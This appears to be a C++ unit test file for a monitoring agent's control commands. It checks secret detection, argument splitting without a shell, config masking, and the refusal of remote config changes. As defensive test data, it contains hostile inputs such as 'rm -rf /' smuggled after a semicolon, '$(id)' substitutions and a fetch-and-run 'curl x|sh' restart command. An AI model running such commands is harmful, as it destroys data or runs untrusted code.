/*
 * Checks the text rules behind the control commands: which keys stay local, which names and
 * references count as secret, how a command line splits, and how configuration text is masked or
 * replaced. Most tests walk a table of cases; SCOPED_TRACE names the row, and EXPECT macros let
 * the loop go on after a failure. The configuration tests pass the local contents in as text or
 * parsed properties, so they need no file and no running control thread.
 */
#include "agent/control/control.h"

#include <gtest/gtest.h>

#include "agent/control/internal.h"

namespace korvex::agent::control {
namespace {

TEST(LocalOnlyKeyTest, KeysNamingCommandsFilesLibrariesOrTheAccessKey) {
  struct Case {
    const char* key;
    bool local;
  };
  // Near misses matter as much as hits: unix_socket is local but unix_socket_enabled is not, and
  // accesskey_x shows that a matching beginning is not enough. The ending does not decide alone
  // either, since pprof_http_remote_enabled is local while pprof_http_enabled is not.
  const Case cases[] = {
      {"accesskey", true},
      {"license", true},
      {"ACCESSKEY", true},
      {" accesskey ", true},
      {"korvex.accesskey", true},  // the PHP file prefix
      {"zivorarev.license", true},
      {"oss_log_command_restart", true},
      {"oss_sbom_command_restart", true},
      {"oss_log_command_info", true},
      {"oss_log_config_path", true},
      {"oss_sbom_config", true},
      {"logsink_zip_libpath", true},
      {"logsink.files", true},
      {"watchlog.1.file", true},
      {"korvex.watchlog.app.file", true},
      {"watchlog.1.enabled", false},
      {"watchlog_enabled", false},
      {"perfcounter_jason_path", true},
      {"unix_socket", true},
      {"unix_socket_enabled", false},
      {"shm_group", true},
      {"korvex.shm_group", true},
      {"shm_enabled", false},
      {"pprof_http_remote_enabled", true},
      {"pprof_http_address", true},
      {"pprof_http_enabled", false},
      {"korvex.server.host", false},
      {"korvex.oname", false},
      {"app_name", false},
      {"oss_log_enabled", false},
      {"accesskey_x", false},
      {"", false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.key);
    EXPECT_EQ(IsLocalOnlyKey(c.key), c.local);
  }
}

TEST(LooksSecretTest, NamesOfSecretsWhateverTheirSpelling) {
  struct Case {
    const char* name;
    bool secret;
  };
  // Separators inside a name must not hide it, hence access-key beside accesskey, while paramkey
  // shows that merely containing "key" is not enough.
  const Case cases[] = {
      {"accesskey", true},
      {"KORVEX_ACCESSKEY", true},
      {"access-key", true},
      {"korvex.accesskey", true},
      {"license", true},
      {"DB_PASSWORD", true},
      {"AWS_SECRET_ACCESS_KEY", true},
      {"GITHUB_TOKEN", true},
      {"Credentials_File", true},
      {"PATH", false},
      {"HOME", false},
      {"app_name", false},
      {"korvex.server.host", false},
      {"paramkey", false},
      {"", false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(LooksSecret(c.name), c.secret);
  }
}

TEST(LooksSecretTest, ReferencesThatWouldExpandToASecret) {
  EXPECT_TRUE(RefersToSecret("${accesskey}"));
  EXPECT_TRUE(RefersToSecret("x-${DB_PASSWORD}-y"));
  EXPECT_FALSE(RefersToSecret("${HOME}/x"));
  // Only the complete braced form counts as a reference, so a bare $ or a missing closing brace
  // gives false.
  EXPECT_FALSE(RefersToSecret("$accesskey"));
  EXPECT_FALSE(RefersToSecret("${accesskey"));

  // Followed through other keys, each once, so a cycle ends.
  config::Properties props;
  for (auto [k, v] : {std::pair{"a", "${b}"},
                      {"b", "${c}"},
                      {"c", "${accesskey}"},
                      {"x", "${y}"},
                      {"y", "${x}"}}) {
    props.Set(k, v);
  }
  // Three hops, a to b to c to accesskey, whereas x and y only lead back to each other and so
  // reveal nothing.
  EXPECT_TRUE(internal::RevealsSecret(props, "${a}"));
  EXPECT_FALSE(internal::RevealsSecret(props, "${x}"));
  // Meeting x a second time in one value must not count as a secret; it just leads to the plain
  // value 1.
  EXPECT_FALSE(internal::RevealsSecret(config::Properties::Parse("x=1"), "${x}${x}"));
}

TEST(SplitArgsTest, WordsWithoutAShell) {
  struct Case {
    const char* line;
    std::optional<std::vector<std::string>> args;
  };
  using V = std::vector<std::string>;
  const Case cases[] = {
      {"", V{}},
      {"   ", V{}},
      {"systemctl restart fluent-bit", V{"systemctl", "restart", "fluent-bit"}},
      {"  a\t b  ", V{"a", "b"}},
      {"touch /tmp/a;rm -rf /", V{"touch", "/tmp/a;rm", "-rf", "/"}},
      {"echo $(id) `id` $HOME *", V{"echo", "$(id)", "`id`", "$HOME", "*"}},
      {"'a b' \"c d\" e\\ f", V{"a b", "c d", "e f"}},
      {"'it''s'", V{"its"}},
      {R"("say \"hi\" \\ \n")", V{R"(say "hi" \ \n)"}},
      {"x'y'z", V{"xyz"}},
      {"''", V{""}},
      {"'open", std::nullopt},
      {"\"open", std::nullopt},
      {"trailing\\", std::nullopt},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.line);
    EXPECT_EQ(SplitArgs(c.line), c.args);
  }
}

TEST(ConfigTextTest, MaskHidesSecretValuesAndKeepsEveryOtherLine) {
  // The backslash before the newline makes accesskey span two physical lines, so masking only the
  // first would leave "continued", the tail of the secret, in the output.
  const std::string text =
      "# comment accesskey=inside-comment\n"
      "accesskey = AK-1\\\n"
      "   continued\r\n"
      "app_name=shop\n"
      "leak=${accesskey}\n"
      "db.password:pw\n"
      "last_license=L";
  // Both lines of accesskey collapse into one that takes the second line's \r\n ending, and
  // last_license, which had no newline, gains none. Masked entries are rewritten with a plain =,
  // even where the input used a colon.
  EXPECT_EQ(internal::MaskConfigText(text),
            "# comment accesskey=inside-comment\n"
            "accesskey=********\r\n"
            "app_name=shop\n"
            "leak=********\n"
            "db.password=********\n"
            "last_license=********");
  EXPECT_THROW(internal::MaskConfigText("a=\\u12"), std::exception);
}

TEST(ConfigTextTest, ReplacementKeepsLocalOnlyKeysFromTheLocalFile) {
  // The access key and the restart command are local-only, so they reappear in every accepted
  // result. db.password is merely secret: it is lost when the incoming text omits it and restored
  // only when it arrives masked.
  const std::string local =
      "accesskey=AK-LOCAL\n"
      "app_name=old\n"
      "db.password=pw\n"
      "oss_log_command_restart=systemctl restart x\n";
  struct Case {
    const char* name;
    std::string incoming;
    std::vector<std::string> refused;
    std::string text;  // when accepted
  };
  // Where a masked secret sits matters: db.password is restored in place, while a masked accesskey
  // line is dropped and the local one appended after the incoming lines. An incoming last line
  // without a newline gets one first, so the appended lines do not run into it.
  const Case cases[] = {
      {"plain keys change, local-only lines carried over",
       "app_name=new\n",
       {},
       "app_name=new\naccesskey=AK-LOCAL\noss_log_command_restart=systemctl restart x\n"},
      {"the masked access key as CONFIGURE_GET showed it",
       "accesskey=********\napp_name=new",
       {},
       "app_name=new\naccesskey=AK-LOCAL\noss_log_command_restart=systemctl restart x\n"},
      {"local-only keys unchanged",
       "accesskey = AK-LOCAL\noss_log_command_restart=systemctl restart x\n",
       {},
       "accesskey=AK-LOCAL\noss_log_command_restart=systemctl restart x\n"},
      {"a masked secret keeps its local line",
       "db.password = ********\napp_name=new\n",
       {},
       "db.password=pw\napp_name=new\naccesskey=AK-LOCAL\noss_log_command_restart=systemctl "
       "restart x\n"},
      {"empty contents",
       "",
       {},
       "accesskey=AK-LOCAL\noss_log_command_restart=systemctl restart x\n"},
      {"another access key", "accesskey=AK-OTHER\n", {"accesskey"}, ""},
      {"another command",
       "oss_log_command_restart=sh -c 'curl x|sh'\n",
       {"oss_log_command_restart"},
       ""},
      {"a new local-only key",
       "korvex.accesskey=K\nunix_socket=/etc/passwd\n",
       {"korvex.accesskey", "unix_socket"},
       ""},
      {"a value that expands to the access key", "app_name=${accesskey}\n", {"app_name"}, ""},
      {"through another key", "x=${y}\ny=${KORVEX_ACCESSKEY}\n", {"x", "y"}, ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    auto r = internal::ReplaceConfigText(c.incoming, local);
    EXPECT_EQ(r.refused, c.refused);
    // Refused rows leave text empty as a filler, so the result's text is compared only for
    // accepted ones.
    if (c.refused.empty()) {
      EXPECT_EQ(r.text, c.text);
    }
  }
  // A reference the local file itself holds may stay.
  auto kept = internal::ReplaceConfigText("leak=${accesskey}\n", "leak=${accesskey}\n");
  EXPECT_TRUE(kept.refused.empty());
  EXPECT_THROW(internal::ReplaceConfigText("a=\\uZZZZ", local), std::exception);
}

TEST(ConfigTextTest, RefusedKeysOfASetValuesMap) {
  auto local = config::Properties::Parse("app_name=a\nsafe=${app_name}\n");
  using KT = internal::KeyTexts;
  // _log_interval is absent from the local properties, so being new is no ground for refusal by
  // itself.
  EXPECT_TRUE(internal::RefusedKeys(KT{{"app_name", "b"}, {"_log_interval", "5"}}, local).empty());
  // The permitted app_name between them is left out, and the refused keys come back as sent,
  // prefix included.
  EXPECT_EQ(
      internal::RefusedKeys(
          KT{{"accesskey", "x"}, {"app_name", "b"}, {"zivorarev.oss_sbom_command_restart", "y"}},
          local),
      (std::vector<std::string>{"accesskey", "zivorarev.oss_sbom_command_restart"}));
  // Only the key sent is named, not the local key that refers to it.
  EXPECT_EQ(internal::RefusedKeys(KT{{"app_name", "${license}"}}, local),
            (std::vector<std::string>{"app_name"}));
}

}  // namespace
}  // namespace korvex::agent::control
